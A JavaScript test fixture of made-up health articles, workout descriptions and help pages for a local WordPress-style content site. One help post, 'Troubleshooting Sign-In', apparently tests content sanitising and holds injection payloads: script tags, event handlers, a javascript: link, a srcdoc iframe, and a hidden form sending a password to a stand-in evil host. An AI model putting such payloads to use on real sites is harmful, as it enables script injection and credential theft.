// Made-up sample content for the local content site: articles (category 2), workout descriptions (3), help
// pages (4) and the "Did You Know?" page (235). Media 0 means no featured image; media 990 exists but cannot be
// read (the site then embeds an error record without `source_url`).

export const media = [
  { id: 901, file: 'morning-oats.png', colours: ['#A4CB0A', '#1E1D2C'], title: 'Oats with fruit' },
  { id: 902, file: 'water-bottle.png', colours: ['#2276FF', '#EFF3F9'], title: 'A bottle of water' },
  { id: 903, file: 'sleep.png', colours: ['#1E1D2C', '#716F6F'], title: 'Night sky' },
  { id: 904, file: 'greens.png', colours: ['#00A650', '#FBFFFE'], title: 'Green vegetables' },
  { id: 905, file: 'intervals.png', colours: ['#FF6666', '#1E1D2C'], title: 'Interval clock' },
  { id: 906, file: 'squat.png', colours: ['#A4CB0A', '#FF6666'], title: 'Squat position' },
  { id: 907, file: 'help.png', colours: ['#656060', '#EFF3F9'], title: 'Question mark' },
  { id: 908, file: 'did-you-know.png', colours: ['#2276FF', '#A4CB0A'], title: 'Light bulb' },
];

/**
 * The id has no entry in media above. embeddedMedia in server.mjs tests for it before searching
 * that list and embeds a 401 record, whereas an id that is simply unknown gets a 404 record. Keep
 * it different from the ids in media, or that item could not be embedded.
 */
export const UNREADABLE_MEDIA_ID = 990;

/**
 * Texts go in exactly as given, with no escaping, so entities such as &#37; and whole HTML
 * elements reach the content unchanged. A list or iframe passed as a text therefore ends up inside
 * a p element too.
 */
function paragraphs(...texts) {
  // The empty separator matters: the default one would put commas between the paragraphs.
  return texts.map((t) => `<p>${t}</p>\n`).join('');
}

/**
 * Escapes nothing either, so the script element in the sign-in post's summary stays in the served
 * excerpt.
 */
function excerpt(text) {
  // The bracketed ellipsis sits inside the paragraph, the form WordPress gives to shortened
  // excerpts, so a client that wants only the summary has to strip it as well as the tags.
  return `<p>${text} [&hellip;]</p>\n`;
}

/**
 * Raised before each use, so 101 itself is not handed out: the first post gets 102 and the last of
 * the 21 gets 122.
 */
let nextId = 101;
/**
 * Turns positional arguments into the flat record that fullRecord in server.mjs expands into the
 * API's shape; title, excerpt and content stay plain strings here and are wrapped in rendered
 * objects there. The date must keep the form YYYY-MM-DDTHH:mm:ss, because listPosts orders posts
 * by comparing these strings.
 */
function post(category, date, title, media, summary, body) {
  // The id depends on how many calls ran before, that is, on the post's place in the array.
  // Inserting a post in the middle shifts all later ids, so append new ones where ids must stay
  // stable.
  nextId += 1;
  return {
    id: nextId,
    category,
    date,
    title,
    featured_media: media,
    excerpt: excerpt(summary),
    content: paragraphs(...body),
  };
}

export const posts = [
  post(
    2,
    '2026-12-27T07:30:00',
    'Why Breakfast Oats Keep You Going',
    901,
    'Oats release their energy slowly, which is why a bowl at 7&nbsp;am still helps at 11',
    ['Oats release their energy slowly.', 'Add fruit for sweetness instead of sugar.'],
  ),
  post(
    2,
    '2026-12-24T08:00:00',
    'Drink Before You&#8217;re Thirsty',
    902,
    'By the time you feel thirsty you are already a little short of water &#8211; keep a bottle in sight',
    ['Aim for a bottle with each meal.', '<strong>Tip:</strong> mark the bottle with the hours of the day.'],
  ),
  post(
    2,
    '2026-12-20T21:00:00',
    'Sleep: The Training Session Nobody Logs',
    903,
    'Muscles rebuild while you sleep. Seven hours is the &#8220;minimum dose&#8221;',
    ['Keep the bedroom dark and cool.', 'Screens off half an hour before bed.'],
  ),
  post(
    2,
    '2026-12-17T12:00:00',
    'Half a Plate of Greens',
    904,
    'A simple rule for lunch and dinner: half vegetables, a quarter protein, a quarter grains',
    ['Frozen vegetables count too.', 'Start the meal with the greens.'],
  ),
  post(
    2,
    '2026-12-14T09:15:00',
    'Protein at Every Meal',
    0,
    'Spreading protein over the day helps more than one big portion at night',
    ['Eggs, yoghurt, beans and fish all count.'],
  ),
  post(
    2,
    '2026-12-10T18:45:00',
    'Reading Food Labels in 30 Seconds',
    UNREADABLE_MEDIA_ID,
    'Look at the serving size first &mdash; everything else on the label depends on it',
    ['Serving size, calories, then sugar.', 'Ingredients are listed by weight, largest first.'],
  ),
  post(
    2,
    '2026-12-06T10:00:00',
    'Walking Counts',
    905,
    'Ten minutes after each meal adds up to half an hour a day &#x2014; without a gym',
    ['Walk after lunch.', 'Take the stairs.'],
  ),
  post(
    2,
    '2026-12-02T07:00:00',
    'The 80/20 Approach',
    906,
    'Eat well 80&#37; of the time and stop worrying about the rest',
    ['No food is forbidden.', 'Plan the treats.'],
  ),
  post(
    2,
    '2026-11-28T16:20:00',
    'Snacks That Travel Well',
    901,
    'Nuts, fruit and a bottle of water fit in any bag &#127822;',
    ['Pack them the evening before.'],
  ),
  post(
    2,
    '2026-11-24T11:00:00',
    'Stretching After Training',
    906,
    'Five minutes of gentle stretching helps you feel better the next day',
    ['Hold each stretch for 20 to 30 seconds.'],
  ),
  post(
    2,
    '2026-11-20T08:30:00',
    'Coffee and Training',
    903,
    'A cup an hour before training is fine for most people; after 2&nbsp;pm it may cost you sleep',
    ['Water first, coffee second.'],
  ),
  post(
    2,
    '2026-11-15T13:00:00',
    'Setting a Goal You Can Keep',
    0,
    'Small weekly targets beat a big one you will drop in January',
    ['Write the goal down.', 'Check it every Sunday.'],
  ),
  post(
    3,
    '2026-12-22T06:00:00',
    'Tabata Basics',
    905,
    '20 seconds of work, 10 seconds of rest, eight rounds: four minutes that count',
    ['Warm up for five minutes first.', 'Pick one movement per round.'],
  ),
  post(
    3,
    '2026-12-15T06:00:00',
    'The Bodyweight Squat',
    906,
    'Feet shoulder-width apart, chest up, sit back as if onto a chair',
    ['Keep the knees over the toes.', 'Three sets of twelve.'],
  ),
  post(3, '2026-12-08T06:00:00', 'Plank Progressions', 0, 'Start with 20 seconds and add five each week', [
    'Elbows under shoulders.',
    'Keep the back straight.',
  ]),
  post(
    3,
    '2026-12-01T06:00:00',
    'Jump Rope for Beginners',
    902,
    'Two minutes on, one minute off &ndash; repeat five times',
    ['Land softly on the balls of your feet.'],
  ),
  post(
    4,
    '2026-12-05T09:00:00',
    'How Do I Join a Program?',
    907,
    'Ask the program&#8217;s admin to invite the e-mail address you signed up with',
    ['Invitations appear on the Home tab.', 'Accept to join.'],
  ),
  post(
    4,
    '2026-11-30T09:00:00',
    'Sharing My Journal',
    907,
    'Your admin can share your journal with a nutritionist, who can then comment on single items',
    ['Only the accounts it is shared with can read it.'],
  ),
  post(4, '2026-11-25T09:00:00', 'Logging Water', 0, 'Each tap on a bottle logs 500&nbsp;ml', [
    'Tap again to remove it.',
  ]),
  // Rich HTML with an embedded video frame, as the site's editor writes it.
  post(
    4,
    '2026-12-26T09:00:00',
    'Getting Started: the Video Tour',
    907,
    'A two-minute tour of the <em>Home</em>, Journal and Programs tabs',
    [
      'Watch the <strong>tour</strong> below, then open the <a href="https://help.example.test/journal">journal guide</a>.',
      '<ul><li>Home: today&#8217;s article</li><li>Journal: meals, water and workouts</li></ul>',
      '<iframe title="App tour" width="560" height="315" src="https://www.youtube-nocookie.com/embed/app-tour" allowfullscreen></iframe>',
    ],
  ),
  // What a compromised or careless editor could publish: none of it may run or reach the screen.
  post(
    4,
    '2026-12-25T09:00:00',
    'Troubleshooting Sign-In',
    0,
    'Check the e-mail address first<script>window.__hostile = "excerpt"</script>',
    [
      'Sign-in problems are usually a typo in the address.<script>window.__hostile = "script"</script>',
      '<img src="x" onerror="window.__hostile = \'onerror\'"><a href="javascript:window.__hostile = \'link\'">Reset help</a>',
      '<style>body { display: none }</style><form action="https://evil.example.test/steal"><input name="password"></form>',
      '<object data="https://evil.example.test/x.swf"></object><embed src="https://evil.example.test/x.swf">',
      '<iframe src="http://insecure.example.test/frame"></iframe><iframe srcdoc="&lt;script&gt;parent.__hostile = \'srcdoc\'&lt;/script&gt;"></iframe>',
      '<iframe title="Sign in again" width="9999" height="1" src="https://login.example.test/sign-in"></iframe>',
      '<span onmouseover="window.__hostile = \'hover\'">Still stuck? Write to the program admin.</span>',
    ],
  ),
];

export const pages = [
  {
    id: 235,
    date: '2026-10-01T10:00:00',
    title: 'Did You Know?',
    featured_media: 908,
    excerpt: excerpt('Small facts about food, water and training'),
    content:
      paragraphs(
        'About 60&#37; of an adult&#8217;s body weight is water.',
        'A brisk walk burns roughly twice the energy of sitting still.',
      ) +
      '<figure class="wp-block-embed"><iframe title="Warm-up video" width="560" height="315" ' +
      'src="https://www.youtube-nocookie.com/embed/warm-up" allowfullscreen></iframe></figure>\n',
  },
];
